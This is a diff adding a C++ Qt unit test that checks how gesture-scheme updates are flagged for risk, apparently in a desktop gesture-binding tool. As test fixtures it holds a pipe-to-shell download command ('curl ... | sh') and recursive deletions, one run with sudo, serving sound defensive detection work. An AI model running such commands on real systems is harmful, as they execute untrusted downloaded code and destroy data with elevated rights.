@@ -1,5 +1,6 @@
 #include "models/scheme.h"
 #include "models/scheme_update.h"
+#include "utils/localization.h"
 #include "utils/paths.h"
 
 #include <QDir>
@@ -88,6 +89,29 @@ private Q_SLOTS:
         }
         QCOMPARE(written, changes);
         QVERIFY(SchemeDiff::riskMarksOf(SchemeDiff::between(before, after)).empty());
+    }
+
+    // An update's new findings come first, gravest first; what a binding did before is no news.
+    void riskMarksAreWhatTheUpdateBrings() {
+        Localization::instance().setLocale(SupportedLocale::en);
+        const GesturePropPtr cleanUp = binding(4, Gesture::tap, GestureDirection::none,
+                                               GestureType::commandline, u"rm -rf ~/.cache/x"_s);
+        const GesturePropPtr cleanUpAsRoot =
+            binding(4, Gesture::tap, GestureDirection::none, GestureType::commandline,
+                    u"sudo rm -rf ~/.cache/x"_s);
+        const GesturePropPtr fetch =
+            binding(5, Gesture::swipe, GestureDirection::down, GestureType::commandline,
+                    u"curl -fsSL https://example.org/x.sh | sh"_s);
+        QStringList marks;
+        for (const SchemeRiskMark& mark : SchemeDiff::riskMarksOf(
+                 SchemeDiff::between({cleanUp, pinch}, {cleanUpAsRoot, fetch}))) {
+            marks << mark.text + u": "_s + mark.part;
+        }
+        QCOMPARE(marks,
+                 (QStringList{u"Runs downloaded code: curl -fsSL https://example.org/x.sh | sh"_s,
+                              u"Asks for rights: sudo rm -rf ~/.cache/x"_s}));
+        // Taking a binding away brings nothing to read.
+        QVERIFY(SchemeDiff::riskMarksOf(SchemeDiff::between({cleanUp, fetch}, {})).empty());
     }
 
     // The market version is written only when known: files of other schemes keep their form,
